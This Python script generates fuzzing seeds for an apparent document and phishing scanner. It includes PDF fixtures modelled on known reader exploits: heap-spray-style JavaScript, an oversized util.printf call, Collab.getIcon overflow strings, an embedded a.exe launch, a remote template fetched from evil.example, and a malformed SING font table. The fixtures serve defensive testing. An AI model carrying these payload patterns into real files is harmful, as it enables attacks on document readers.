#!/usr/bin/env python3
"""Writes the seed corpus of every fuzz target and the dictionaries.

Usage: make_seeds.py [OUT]   (OUT defaults to fuzz/ of the repository)

Writes OUT/corpus/<target>/<name> (one small input a file) and
OUT/dict/<name>.dict. The field names of the page report and of the policy
are read from their headers, so the dictionaries follow the records. Run it
again after changing it and commit what it writes; the output is the same
on every run.
"""

import ctypes
import ctypes.util
import json
import os
import re
import shutil
import struct
import sys
import zlib

HERE = os.path.dirname(os.path.abspath(__file__))
ROOT = os.path.dirname(HERE)


# ---------------------------------------------------------------- JSON

JSON_SEEDS = {
    "empty_object": "{}",
    "empty_array": "[]",
    "scalars": '[0,-0,1.5e3,-2E-7,true,false,null,"",123456789012345678901234567890]',
    "strings": r'{"a":"\u00e9\ud83d\ude00\n\t\"\\\/","b":"\ud800","c":"caf\u00e9"}',
    "nested": '{"a":{"b":[{"c":[[[]]]},{"d":{}}]},"e":[1,[2,[3]]]}',
    "duplicate_keys": '{"k":1,"k":2,"K":3}',
    "big_number": "[1e400,-1e400,1e-400]",
    "whitespace": ' \t\r\n{ "a" : [ 1 , 2 ] }\n ',
    "two_values": '{"a":1} {"b":2}',
    "bad_trailing": '{"a":1,}',
}

JSON_TOKENS = [
    "{", "}", "[", "]", ":", ",", '"', "true", "false", "null", "-", "0", "1e400",
    "-0", "1.5", "E+", r"\u0000", r"\ud83d\ude00", r"\ud800", r"\"", r"\\", "\\u00e9",
    " ", "\t", "\n",
]


def quoted_keys(path, pattern):
    with open(path, encoding="utf-8") as f:
        return sorted(set(re.findall(pattern, f.read())))


def page_signal_keys():
    return quoted_keys(os.path.join(ROOT, "src/records/page_signal_fields.h"), r'"([A-Za-z][A-Za-z0-9_]*)"')


def policy_keys():
    return quoted_keys(os.path.join(ROOT, "src/records/policy.h"), r'field\("([^"]+)"')


# ---------------------------------------------------------------- URL

URL_SEEDS = [
    "https://user:pa%20ss@Example.COM:8443/p/a%2Fb;x?q=1&r=%zz&s=a+b#frag%20x",
    "http://example.com",
    "http://[::1]:8787/score?x=1",
    "http://[fe80::1%25en0]/",
    "mailto:someone@example.com",
    "//host.example/path",
    "/relative/path?query#fragment",
    "file:///C:/Users/me/doc.pdf",
    "javascript:alert(1)",
    "*",
    "?a=b&a=c;d&e",
    "http://a b.example/",
    "HTTP://xn--bcher-kva.example/%E2%82%AC?%e2%82%ac",
    "https://login.microsoftonline.com/common/oauth2/v2.0/token",
    "http://user@host:/",
    "foo:bar/baz?#",
    "http://%41%42.example/",
    "http://[::1",
    "ht%tp://x",
]

URL_TOKENS = [
    "http://", "https://", "file://", "//", "://", "@", ":", "[", "]", "%25", "%2F", "%zz",
    "%", "?", "#", "&", "=", ";", "+", "[::1]", "localhost", "127.0.0.1", ":8787", "xn--",
    "user:pass@", "mailto:", "javascript:",
]


# ---------------------------------------------------------------- page report

def page_signal_seeds():
    return {
        "empty": "{}",
        "null": "null",
        "not_object": "[1,2]",
        "flags": json.dumps({"hasPassword": True, "HasPassword": "TRUE", "hasCaptcha": 1,
                             "hasLoginVerb": "yes", "formCount": "  3 ", "brandTextHits": 2.9}),
        "forms": json.dumps({"forms": [{"method": "post", "action_etld1": "Evil.EXAMPLE",
                                        "hasPwd": "true"}, {"Method": "get", "has_pwd": 0}, 7]}),
        "indicators": json.dumps({"inlineScriptIndicators": [
            {"snippet": "atob('QUJD')", "base64Sequences": 3, "maxLen": "40"},
            {"Snippet": "eval", "Base64Sequences": -1}]}),
        "lists": json.dumps({"externalScriptDomains": ["A.example", " b.example ", 3],
                             "suspiciousTlds": [], "headingTexts": ["Sign in"]}),
        "numbers": '{"formCount":1e400}',
        "numbers_text": json.dumps({"bitmCanvasMaxAreaPct": "1e3", "formCount": "-9223372036854775808",
                                    "copyPasteStepCount": 1e19}),
        "nested_depth": '{"forms":' + "[" * 64 + "]" * 64 + "}",
    }


# ---------------------------------------------------------------- policy

def policy_seeds():
    seeds = {
        "null": "null",
        "empty": "{}",
        "minimal": json.dumps({"version": "1", "thresholds": {"block": 80, "warn": 50},
                               "ml": {"enabled": True, "ml_boost_max": 10}}),
        "wrong_type": json.dumps({"thresholds": {"block": "80"}}),
        "letter_case": json.dumps({"THRESHOLDS": {"Block": 70}, "Allowlist": ["example.com"]}),
    }
    for name in ("agent.json", "full.json"):
        with open(os.path.join(ROOT, "testdata/policy", name), encoding="utf-8") as f:
            seeds["testdata_" + name[:-5]] = f.read()
    with open(os.path.join(ROOT, "config/policy.json"), encoding="utf-8") as f:
        seeds["config"] = f.read()
    return seeds


# ---------------------------------------------------------------- SIEM

SIEM_CONFIG_SEEDS = {
    "plain": json.dumps({"webhookUrl": "http://127.0.0.1:9000/hook", "events": ["block", "warn"]}),
    "static_https": json.dumps({"webhookUrl": "https://siem.example/ingest", "authHeader": "Bearer x"}),
    "static_http_refused": json.dumps({"webhookUrl": "http://siem.example/ingest", "authHeader": "Bearer x"}),
    "oauth2": json.dumps({"webhookUrl": "https://siem.example/ingest",
                          "oauth2TenantId": "0b1c2d3e-4f50-6172-8394-a5b6c7d8e9f0",
                          "oauth2ClientId": "client", "oauth2ClientSecret": "secret",
                          "oauth2Scope": "api://x/.default"}),
    "tenant_dotdot": json.dumps({"webhookUrl": "https://siem.example/", "oauth2TenantId": ".."}),
    "tenant_domain": json.dumps({"webhookUrl": "https://siem.example/", "oauth2TenantId": "contoso.onmicrosoft.com"}),
    "javascript_url": json.dumps({"webhookUrl": "javascript:alert(1)"}),
    "file_url": json.dumps({"webhookUrl": "file:///etc/passwd"}),
    "no_host": json.dumps({"webhookUrl": "http:///path"}),
    "events_null": json.dumps({"webhookUrl": "http://localhost/", "events": None}),
    "protected_ignored": json.dumps({"webhookUrl": "http://[::1]:1/", "authHeaderProtected": "AAAA",
                                     "oauth2ClientSecretProtected": "AAAA"}),
    "wrong_type": json.dumps({"webhookUrl": 5}),
    "trailing": '{"webhookUrl":"http://127.0.0.1/"} trailing',
}

SIEM_EVENT_SEEDS = {
    "block": json.dumps({"type": "block", "url": "https://evil.example/", "score": 91,
                         "timestampUtc": "2026-01-02T03:04:05Z"}),
    "event_member": json.dumps({"event": "infostealer_detected", "process": "x.exe"}),
    "event_type": json.dumps({"eventType": "content_blocked_upload", "TimeGenerated": "t"}),
    "bank_keys": json.dumps({"type": "warn", "payment": {"routingNumber": "021000021",
                             "Account_Number": "123", "items": [{"iban": "DE00"}, {"acct": 1}]}}),
    "array": json.dumps([{"routing": "1"}, {"x": 1}]),
    "not_json": "routing=021000021&account=1",
    "null": "null",
    "connection_test": json.dumps({"type": "connection_test"}),
    "deep": '{"type":"block","a":' + "[" * 200 + "]" * 200 + "}",
    "big_number": '{"type":"block","n":1e400}',
}

SIEM_KEYS = [
    "webhookUrl", "authHeader", "events", "oauth2TenantId", "oauth2ClientId", "oauth2ClientSecret",
    "oauth2ClientSecretProtected", "oauth2Scope", "authHeaderProtected", "type", "event",
    "eventType", "TimeGenerated", "timestampUtc", "routing", "routingNumber", "abaRouting",
    "account", "accountNumber", "acct", "acctNumber", "iban", "bankAccount", "block", "warn",
    "info_stealer", "threat_intel", "content_block", "connection_test", "infostealer_",
    "content_blocked_", "user_phishing_report", "auto_purge", "internal_ato_alert",
    "auto_purge_skipped", "threat_intel_blocked", "content_blocked", "common", "organizations",
    "consumers", "http://", "https://", "127.0.0.1", "localhost", "[::1]",
]


# ---------------------------------------------------------------- HTTP

def http_seeds():
    crlf = "\r\n"

    def req(*lines, body=""):
        return crlf.join(lines) + crlf + crlf + body

    return {
        "get": req("GET / HTTP/1.1", "Host: localhost"),
        "post_length": req("POST / HTTP/1.1", "Host: 127.0.0.1:8787", "Content-Type: application/json",
                           "Content-Length: 7", body='{"a":1}'),
        "chunked_trailer": req("POST /small HTTP/1.1", "Host: localhost", "Transfer-Encoding: chunked")
        + "5" + crlf + "hello" + crlf + "3;ext=1" + crlf + "abc" + crlf + "0" + crlf
        + "X-Trailer: t" + crlf + crlf,
        "pipelined": req("GET /ignore?x=1 HTTP/1.1", "Host: localhost")
        + req("POST /prefix HTTP/1.1", "Host: localhost", "Content-Length: 20", body="a" * 20)
        + req("GET /twice HTTP/1.1", "Host: localhost", "Connection: close"),
        "http10": req("GET / HTTP/1.0"),
        "absolute_form": req("GET http://evil.example/healthz HTTP/1.1", "Host: localhost"),
        "absolute_form_local": req("GET http://127.0.0.1:8787/ HTTP/1.1", "Host: localhost"),
        "expect_continue": req("POST / HTTP/1.1", "Host: localhost", "Expect: 100-continue",
                               "Content-Length: 3", body="abc"),
        "gzip": req("POST / HTTP/1.1", "Host: localhost", "Transfer-Encoding: gzip"),
        "two_transfer_encodings": req("POST / HTTP/1.1", "Host: localhost", "Transfer-Encoding: chunked",
                                      "Transfer-Encoding: chunked") + "0" + crlf + crlf,
        "origin": req("POST / HTTP/1.1", "Host: localhost",
                      "Origin: chrome-extension://abcdefghijklmnopabcdefghijklmnop", "Content-Length: 0"),
        "bad_origin": req("GET / HTTP/1.1", "Host: localhost", "Origin: https://evil.example"),
        "two_hosts": req("GET / HTTP/1.1", "Host: localhost", "Host: evil.example"),
        "options_star": req("OPTIONS * HTTP/1.1", "Host: localhost"),
        "head": req("HEAD / HTTP/1.1", "Host: [::1]:8787"),
        "too_long_body": req("POST /small HTTP/1.1", "Host: localhost", "Content-Length: 100", body="b" * 100),
        "short_body": req("POST / HTTP/1.1", "Host: localhost", "Content-Length: 50", body="short"),
        "bad_request_line": "GET\r\n\r\n",
        "lf_only": "GET / HTTP/1.1\nHost: localhost\n\n",
        "folded_field": req("GET / HTTP/1.1", "Host: localhost", "X-A: one", " two", "\tthree"),
        "expect_other": req("POST / HTTP/1.1", "Host: localhost", "Expect: foo", "Content-Length: 3",
                            body="abc"),
        "expect_held_back": req("POST /ignore HTTP/1.1", "Host: localhost", "Expect: 100-continue",
                                "Content-Length: 9"),
        "minor_version": req("GET / HTTP/1.5", "Host: localhost", "Connection: keep-alive"),
        "other_major": req("GET / HTTP/2.0", "Host: localhost"),
        "escaped_path": req("GET /sm%61ll?q=%zz HTTP/1.1", "Host: localhost"),
        "http10_chunked": req("POST / HTTP/1.0", "Transfer-Encoding: chunked", "Content-Length: 2",
                              body="ab"),
    }


HTTP_TOKENS = [
    "\r\n", "\r\n\r\n", ": ", "GET ", "POST ", "HEAD ", "OPTIONS ", "PUT ", " HTTP/1.1", " HTTP/1.0",
    "Host: localhost", "Host: 127.0.0.1:8787", "Host: ", "Content-Length: ", "Transfer-Encoding: chunked",
    "Transfer-Encoding: ", "gzip", "chunked", "Connection: close", "Connection: keep-alive",
    "Expect: 100-continue", "Origin: chrome-extension://", "Origin: ", "Content-Type: application/json",
    "Trailer: ", ";ext=", "0\r\n\r\n", "http://", "/small", "/prefix", "/ignore", "/twice", "*", "%2F",
    "?", "[::1]", "localhost", "\n", "\r\n ", "\r\n\t", " HTTP/1.5", " HTTP/2.0", "Expect: ",
    "100-continue", "Connection: ", "keep-alive", ",", "%",
]


# ---------------------------------------------------------------- PDF

def pdf(objects, trailer_extra="", header=b"%PDF-1.7\n%\xe2\xe3\xcf\xd3\n"):
    """A document of the given object bodies (1-based), with a right xref."""
    out = bytearray(header)
    offsets = []
    for i, body in enumerate(objects, 1):
        offsets.append(len(out))
        if isinstance(body, str):
            body = body.encode("latin-1")
        out += b"%d 0 obj\n" % i + body + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    for off in offsets:
        out += b"%010d 00000 n \n" % off
    out += ("trailer\n<< /Size %d /Root 1 0 R %s>>\nstartxref\n%d\n%%%%EOF\n"
            % (len(objects) + 1, trailer_extra, xref)).encode("latin-1")
    return bytes(out)


def stream(dict_entries, data, flate=False):
    if flate:
        data = zlib.compress(data, 9)
        dict_entries += " /Filter /FlateDecode"
    if isinstance(dict_entries, str):
        dict_entries = dict_entries.encode("latin-1")
    return b"<< " + dict_entries + b" /Length %d >>\nstream\n" % len(data) + data + b"\nendstream"


def page_with(content, extra_page="", extra_objects=(), catalog_extra="", flate=False):
    objs = [
        "<< /Type /Catalog /Pages 2 0 R %s>>" % catalog_extra,
        "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R "
        "/Resources << /Font << /F1 5 0 R >> >> %s>>" % extra_page,
        stream("", content, flate),
        "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    ]
    objs.extend(extra_objects)
    return pdf(objs)


# Image files carried in image streams. JPEG, GIF and PNG files come from
# testdata/imagehash/; TIFF files are written here; WebP files are encoded
# by the libwebp that the build links (the same library version gives the
# same bytes).

def testdata_image(name):
    with open(os.path.join(ROOT, "testdata/imagehash", name), "rb") as f:
        return f.read()


def png_file(w, h, color_type, bit_depth, rows, palette=b""):
    def chunk(kind, data):
        return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))

    raw = b"".join(b"\x00" + r for r in rows)
    out = b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", struct.pack(">IIBBBBB", w, h, bit_depth, color_type, 0, 0, 0))
    if palette:
        out += chunk(b"PLTE", palette)
    return out + chunk(b"IDAT", zlib.compress(raw, 9)) + chunk(b"IEND", b"")


def tiff_file(w, h, photometric, bits, samples, data, compression=1, colormap=None):
    """A little-endian baseline TIFF with one strip."""
    tags = [(256, 3, 1, w), (257, 3, 1, h), (259, 3, 1, compression), (262, 3, 1, photometric),
            (277, 3, 1, samples), (278, 3, 1, h), (279, 4, 1, len(data))]
    extra = b""
    ifd_at = 8
    n_tags = len(tags) + 2 + (1 if colormap else 0)
    after_ifd = ifd_at + 2 + 12 * n_tags + 4
    if samples == 1:
        tags.append((258, 3, 1, bits))
    else:
        tags.append((258, 3, samples, after_ifd + len(extra)))
        extra += struct.pack("<%dH" % samples, *([bits] * samples))
    if colormap:
        tags.append((320, 3, len(colormap), after_ifd + len(extra)))
        extra += struct.pack("<%dH" % len(colormap), *colormap)
    tags.append((273, 4, 1, after_ifd + len(extra)))
    tags.sort()
    out = b"II*\x00" + struct.pack("<I", ifd_at) + struct.pack("<H", len(tags))
    for tag, kind, count, value in tags:
        if kind == 3 and count == 1:
            out += struct.pack("<HHIHH", tag, kind, count, value, 0)
        else:
            out += struct.pack("<HHII", tag, kind, count, value)
    return out + struct.pack("<I", 0) + extra + data


def packbits_literal(data):
    out = b""
    for i in range(0, len(data), 128):
        part = data[i:i + 128]
        out += bytes([len(part) - 1]) + part
    return out


def webp_files():
    """Lossless and lossy WebP of a small gradient, from libwebp."""
    lib = ctypes.CDLL(ctypes.util.find_library("webp") or "libwebp.so.7")
    w, h = 16, 12
    rgb = bytes(v for y in range(h) for x in range(w) for v in (x * 16, y * 20, (x + y) * 8))
    rgba = bytes(v for y in range(h) for x in range(w) for v in (x * 16, y * 20, 200, 255 - x * 8))
    out_ptr = ctypes.POINTER(ctypes.c_uint8)

    def take(n, buf):
        data = ctypes.string_at(buf, n)
        lib.WebPFree(buf)
        return data

    buf = out_ptr()
    lossless = take(lib.WebPEncodeLosslessRGBA(rgba, w, h, w * 4, ctypes.byref(buf)), buf)
    buf = out_ptr()
    lossy = take(lib.WebPEncodeRGB(rgb, w, h, w * 3, ctypes.c_float(50), ctypes.byref(buf)), buf)
    return {"lossless": lossless, "lossy": lossy}


def tiff_files():
    w, h = 8, 6
    gray = bytes((x * 32 + y * 8) & 0xFF for y in range(h) for x in range(w))
    rgb = bytes(v for y in range(h) for x in range(w) for v in (x * 32, y * 40, 128))
    gray16 = b"".join(struct.pack("<H", x * 8000 + y * 500) for y in range(h) for x in range(w))
    pal4 = bytes(((x % 16) << 4 | (x + y) % 16) for y in range(h) for x in range(w // 2))
    colormap = [i * 4096 for i in range(16)] + [65535 - i * 4096 for i in range(16)] + [32768] * 16
    return {
        "gray8": tiff_file(w, h, 1, 8, 1, gray),
        "rgb8": tiff_file(w, h, 2, 8, 3, rgb),
        "gray16": tiff_file(w, h, 1, 16, 1, gray16),
        "palette4": tiff_file(w, h, 3, 4, 1, pal4, colormap=colormap),
        "packbits": tiff_file(w, h, 1, 8, 1, packbits_literal(gray), compression=32773),
    }


# Font programs: an sfnt whose directory lists a SING table.

def sfnt_with_sing(tag, unique_name_run):
    sing = struct.pack(">HHHHHHHH", 0, 1, 0, 0, 0, 0, 0, 0) + b"A" * unique_name_run + b"\x00" * 4
    offset = 12 + 16 * 2
    head = b"\x00" * 54
    directory = tag + struct.pack(">HHHH", 2, 32, 1, 0)
    directory += b"SING" + struct.pack(">III", 0, offset, len(sing))
    directory += b"head" + struct.pack(">III", 0, offset + len(sing), len(head))
    return directory + sing + head


# OOXML packages and other embedded files.

def zip_archive(members):
    """Stored members, as a ZIP writer lays them out."""
    out, central = b"", b""
    for name, data in members:
        name = name.encode()
        crc = zlib.crc32(data)
        common = struct.pack("<HHHHHIIIHH", 20, 0, 0, 0, 0, crc, len(data), len(data), len(name), 0)
        central += b"PK\x01\x02" + struct.pack("<H", 20) + common + struct.pack("<HHHII", 0, 0, 0, 0, len(out)) + name
        out += b"PK\x03\x04" + common + name + data
    return out + central + b"PK\x05\x06" + struct.pack("<HHHHIIH", 0, 0, len(members), len(members),
                                                       len(central), len(out), 0)


def word_package(rels):
    return zip_archive([
        ("[Content_Types].xml", b"<Types/>"),
        ("word/document.xml", b"<w:document/>"),
        ("word/_rels/settings.xml.rels", b"<Relationships>" + rels + b"</Relationships>"),
    ])


def page_doc(content, resources="", page_extra="", catalog_extra="", extra_objects=(),
             flate=False, info=None, fonts=""):
    """One page showing `content`; the extra objects are numbered from 6 on."""
    objs = [
        "<< /Type /Catalog /Pages 2 0 R %s>>" % catalog_extra,
        "<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R "
        "/Resources << /Font << /F1 5 0 R %s >> %s>> %s>>" % (fonts, resources, page_extra),
        stream("", content, flate),
        "<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    ]
    objs.extend(extra_objects)
    trailer = ""
    if info is not None:
        objs.append(info)
        trailer = "/Info %d 0 R " % len(objs)
    return pdf(objs, trailer_extra=trailer)


def image_doc(images, text=b""):
    """One page that shows each image stream, objects 6 on."""
    names = " ".join("/Im%d %d 0 R" % (i, 6 + i) for i in range(len(images)))
    content = b"".join(b"q 100 0 0 100 %d 0 cm /Im%d Do Q " % (i * 110, i) for i in range(len(images)))
    return page_doc(content + text, resources="/XObject << %s >> " % names, extra_objects=images)


def image(entries, data, flate=False):
    return stream("/Type /XObject /Subtype /Image " + entries, data, flate)


def carried(data, filt="/DCTDecode", size="/Width 0 /Height 0"):
    """An image file stored as the stream's data, passed on as it is."""
    return image("%s /ColorSpace /DeviceRGB /BitsPerComponent 8 /Filter %s" % (size, filt), data)


def pdf_image_seeds():
    w, h = 6, 4
    gray = bytes((x * 40 + y * 10) & 0xFF for y in range(h) for x in range(w))
    rgb = bytes(v for y in range(h) for x in range(w) for v in (x * 40, y * 60, 100))
    cmyk = bytes(v for y in range(h) for x in range(w) for v in (x * 40, y * 60, 10, 20))
    rgb16 = b"".join(struct.pack(">H", v) for v in (x * 9000 + y for y in range(h) for x in range(w) for _ in range(3)))
    # PNG rows with the Paeth filter, as a PNG predictor stream stores them.
    predicted = b"".join(b"\x04" + rgb[y * w * 3:(y + 1) * w * 3] for y in range(h))
    mask = bytes([0b10101010, 0b01010101] * h)
    indexed = bytes(i % 4 for i in range(w * h))
    icc = stream("/N 3", b"icc profile bytes")
    dims = "/Width %d /Height %d" % (w, h)
    seeds = {
        "image_jpeg_gray": image_doc([carried(testdata_image("gray.jpg"))]),
        "image_jpeg_ycbcr420": image_doc([carried(testdata_image("ycbcr420.jpg"), size="/Width 32 /Height 32")]),
        "image_gif": image_doc([carried(testdata_image("paletted.gif"))]),
        "image_png_files": image_doc([carried(testdata_image(n)) for n in
                                      ("gray16.png", "nrgba8.png", "paletted.png", "rgb16.png")]),
        "image_tiff": image_doc([carried(t) for t in tiff_files().values()]),
        "image_webp": image_doc([carried(t) for t in webp_files().values()]),
        "image_jpx": image_doc([carried(b"\x00\x00\x00\x0cjP  \r\n\x87\n" + b"\x00" * 24, "/JPXDecode")]),
        "image_flate_gray": image_doc([image(dims + " /ColorSpace /DeviceGray /BitsPerComponent 8", gray, True)]),
        "image_flate_rgb_predictor": image_doc([image(
            dims + " /ColorSpace /DeviceRGB /BitsPerComponent 8 /Filter /FlateDecode "
            "/DecodeParms << /Predictor 15 /Colors 3 /BitsPerComponent 8 /Columns %d >>" % w,
            zlib.compress(predicted, 9))]),
        # The ICC profile stream is object 12, after the six images.
        "image_flate_kinds": image_doc([
            image(dims + " /ColorSpace /DeviceCMYK /BitsPerComponent 8", cmyk, True),
            image(dims + " /ColorSpace /DeviceRGB /BitsPerComponent 16", rgb16, True),
            image(dims + " /ColorSpace [/ICCBased 12 0 R] /BitsPerComponent 8", rgb, True),
            image(dims + " /ImageMask true /Decode [1 0]", mask, True),
            image(dims + " /ColorSpace [/Indexed /DeviceRGB 3 <ff000000ff000000ffffffff>] /BitsPerComponent 8",
                  indexed, True),
            image(dims + " /ColorSpace /CalGray /BitsPerComponent 4 /Decode [1 0]",
                  bytes(0x1F for _ in range(w * h // 2)), True),
            icc,
        ]),
        "image_other_filters": image_doc([
            image(dims + " /ColorSpace /DeviceGray /BitsPerComponent 8 /Filter /ASCIIHexDecode",
                  gray.hex().encode() + b">"),
            image(dims + " /ColorSpace /DeviceGray /BitsPerComponent 8 /Filter [/ASCIIHexDecode /FlateDecode]",
                  zlib.compress(gray).hex().encode() + b">"),
            image(dims + " /ColorSpace /DeviceGray /BitsPerComponent 8 /Filter /RunLengthDecode",
                  bytes([len(gray) - 1]) + gray + b"\x80"),
            image(dims + " /ColorSpace [/Indexed /DeviceGray 1 7 0 R] /BitsPerComponent 1 /Filter /CCITTFaxDecode "
                  "/DecodeParms << /K -1 /Columns %d >>" % w, b"\x00\x10\x01"),
            image(dims + " /ColorSpace /DeviceGray /BitsPerComponent 1 /Filter /JBIG2Decode",
                  b"\x97JB2\r\n\x1a\n\x01\x00\x00\x00\x01"),
            image(dims + " /ColorSpace /Separation /BitsPerComponent 8", gray, True),
        ]),
    }
    # Large images and almost no text: the recognition stage runs. The
    # second states no size, so the size comes from the file's header.
    wide = png_file(600, 500, 0, 8, [bytes([255]) * 600] * 500)
    seeds["ocr_scanned_invoice"] = open(os.path.join(ROOT, "testdata/pdf_ocr/scanned_invoice.pdf"), "rb").read()
    seeds["ocr_size_from_header"] = image_doc([carried(wide)])
    return seeds


def pdf_seeds():
    text = b"BT /F1 12 Tf 72 720 Td (Invoice 1042: wire to routing 021000021 account 123456789) Tj ET"
    payment = (b"BT /F1 12 Tf 72 720 Td 16 TL (Please update our banking details: Chase Bank,) Tj T* "
               b"(ABA routing number: 021000021, account number 123456789.) Tj T* "
               b"(ACH/EFT routing 011000015 wire transfer, remit to Wells Fargo) Tj ET")
    dxa = ("<?xml version='1.0'?><xdp:xdp xmlns:xdp='http://ns.adobe.com/xdp/'>"
           "<template xmlns='http://www.xfa.org/schema/xfa-template/3.3/'><subform name='f'>"
           "<field name='pwd'><event activity='initialize'><script contentType='application/x-javascript'>"
           "var s = unescape('%u9090%u9090'); while (s.length < 0x10000) s += s; "
           "xfa.host.messageBox(util.printf('%45000.45000f', 0));</script></event></field>"
           "<script contentType='application/x-formcalc'>$host.gotoURL(\"http://evil.example/\")</script>"
           "</subform></template></xdp:xdp>").encode()
    js_obfuscated = (b"var a = 'ev' + 'al'; this[a](unescape('%61%70%70%2e%61%6c%65%72%74%28%31%29')); "
                     b"app.setTimeOut(\"this.exportDataObject({cName: 'a.exe', nLaunch: 2})\", 10); "
                     b"Collab.getIcon('A'.repeat(8000)); app.launchURL('http://evil.example/x', true);")
    seeds = {
        "text": page_with(text),
        "text_flate": page_with(text, flate=True),
        "text_payment": page_doc(payment, info="<< /Producer (Canva) /Creator (Canva) >>"),
        "link": page_with(text, extra_page="/Annots [6 0 R] ", extra_objects=[
            "<< /Type /Annot /Subtype /Link /Rect [0 0 100 100] "
            "/A << /S /URI /URI (https://login.evil.example/?u=1) >> >>"]),
        "links_many": page_doc(text, page_extra="/Annots [6 0 R 7 0 R 8 0 R] ", extra_objects=[
            "<< /Type /Annot /Subtype /Link /A << /S /URI /URI (https://www.google.com/url?q=https://"
            "micros0ft-login.example/%2f%2fsign-in) >> >>",
            "<< /Type /Annot /Subtype /Link /A << /S /URI /URI <68747470733a2f2f6576696c2e6578616d706c652f> >> >>",
            "<< /Type /Annot /Subtype /Link /A << /S /Launch /F (cmd.exe) /URI (file:///C:/x.exe) >> >>"]),
        "link_in_object_stream": pdf([
            "<< /Type /Catalog /Pages 2 0 R >>", "<< /Type /Pages /Kids [4 0 R] /Count 1 >>",
            stream("/Type /ObjStm /N 1 /First 5",
                   b"5 0 << /Type /Annot /Subtype /Link /A << /S /URI /URI (https://docusign.evil.example/) >> >>",
                   True),
            "<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Annots [5 0 R] >>"]),
        "javascript": page_with(text, catalog_extra="/OpenAction 6 0 R ", extra_objects=[
            "<< /S /JavaScript /JS (app.alert\\('x'\\); this.exportDataObject\\({cName:'a'}\\)) >>"]),
        "javascript_places": page_doc(
            text, catalog_extra="/OpenAction 6 0 R /Names << /JavaScript << /Names [(init) 8 0 R] >> >> ",
            page_extra="/AA << /O << /S /JavaScript /JS <6170702e616c657274283129> >> >> ",
            extra_objects=[
                "<< /S /JavaScript /JS 7 0 R /Next << /S /JavaScript /JS (eval\\(x\\)) >> >>",
                stream("", js_obfuscated, True),
                "<< /S /JavaScript /JS (var x = [][[]]+(![]+[])[+!+[]]; Object.prototype.__proto__ = 1;) >>"]),
        "javascript_in_object_stream": pdf([
            "<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R >>", "<< /Type /Pages /Kids [] /Count 0 >>",
            stream("/Type /ObjStm /N 1 /First 5",
                   b"4 0 << /S /JavaScript /JS (app.trustedFunction\\(function\\(\\){app.beginPriv\\(\\);"
                   b"util.printf\\('%45000f', 1\\);}\\)) >>", True)]),
        "embedded_file": page_with(text, catalog_extra="/Names << /EmbeddedFiles << /Names [(a.exe) 6 0 R] >> >> ",
                                   extra_objects=[
                                       "<< /Type /Filespec /F (a.exe) /EF << /F 7 0 R >> >>",
                                       stream("/Type /EmbeddedFile", b"MZ\x90\x00payload")]),
        "embedded_files_kinds": page_doc(
            text, catalog_extra="/Names << /EmbeddedFiles << /Names [(a.docx) 6 0 R (b.doc) 8 0 R "
                                "(c.rtf) 10 0 R (d.pdf) 12 0 R (e.zip) 14 0 R] >> >> ",
            extra_objects=[
                "<< /Type /Filespec /F (a.docx) /UF (a.docx) /EF << /F 7 0 R >> >>",
                stream("/Type /EmbeddedFile /Subtype /application#2Fzip", word_package(
                    b"<Relationship Id='rId1' Type=\"http://schemas.openxmlformats.org/officeDocument/2006/"
                    b"relationships/attachedTemplate\" Target=\"http://evil.example/t.dotm\" "
                    b"TargetMode=\"External\"/>"), True),
                "<< /Type /Filespec /F (b.doc) /EF << /F 9 0 R >> >>",
                stream("/Type /EmbeddedFile", b"\xd0\xcf\x11\xe0\xa1\xb1\x1a\xe1" + b"\x00" * 56),
                "<< /Type /Filespec /F (c.rtf) /EF << /F 11 0 R >> >>",
                stream("/Type /EmbeddedFile", b"{\\rtf1 {\\object\\objocx}}"),
                "<< /Type /Filespec /F (d.pdf) /EF << /F 13 0 R >> >>",
                stream("/Type /EmbeddedFile", b"%PDF-1.4\n1 0 obj << >> endobj\n%%EOF\n"),
                "<< /Type /Filespec /F (e.zip) /EF << /F 15 0 R >> >>",
                stream("/Type /EmbeddedFile", zip_archive([("x.js", b"WScript.Shell")]), True)]),
        # qpdf cannot read this one; the raw scan still finds the file.
        "embedded_file_raw": b"%PDF-1.7\n7 0 obj\n" + stream("/Type /EmbeddedFile /Filter /FlateDecode",
                                                              zlib.compress(word_package(
                                                                  b"<Relationship Type=\"x/oleObject\" Target="
                                                                  b"\"mhtml:http://evil.example/!x\" "
                                                                  b"TargetMode=\"External\"/>")))
        + b"\nendobj\ngarbage\n",
        "xfa_form": page_with(text, catalog_extra="/AcroForm << /Fields [] /XFA 6 0 R >> ", extra_objects=[
            stream("", b"<xdp:xdp xmlns:xdp='http://ns.adobe.com/xdp/'><template><subform>"
                       b"<field name='pwd'/></subform></template></xdp:xdp>")]),
        "xfa_scripts": page_doc(b"", catalog_extra="/AcroForm << /Fields [] /XFA [(template) 6 0 R (datasets) 7 0 R] "
                                                  "/NeedsRendering true >> ",
                                extra_objects=[stream("", dxa, True),
                                               stream("", b"<xfa:datasets xmlns:xfa='http://www.xfa.org/schema/"
                                                          b"xfa-data/1.0/'><xfa:data/></xfa:datasets>")]),
        "fonts": page_doc(
            b"BT /F1 12 Tf (x) Tj /F2 12 Tf (y) Tj /F3 12 Tf (z) Tj ET",
            fonts="/F2 6 0 R /F3 8 0 R /F4 10 0 R",
            extra_objects=[
                "<< /Type /Font /Subtype /TrueType /BaseFont /ABCDEF+Ar#69al#E9 /FontDescriptor 7 0 R >>",
                "<< /Type /FontDescriptor /FontName /Arial /FontFile2 9 0 R /Flags 32 >>",
                "<< /Type /Font /Subtype /Type3 /FontMatrix [0.001 0 0 0.001 0 0] /FontBBox [0 0 1 1] "
                "/CharProcs << >> /Encoding << /Differences [] >> /FirstChar 0 /LastChar 0 /Widths [0] >>",
                stream("", sfnt_with_sing(b"\x00\x01\x00\x00", 40), True),
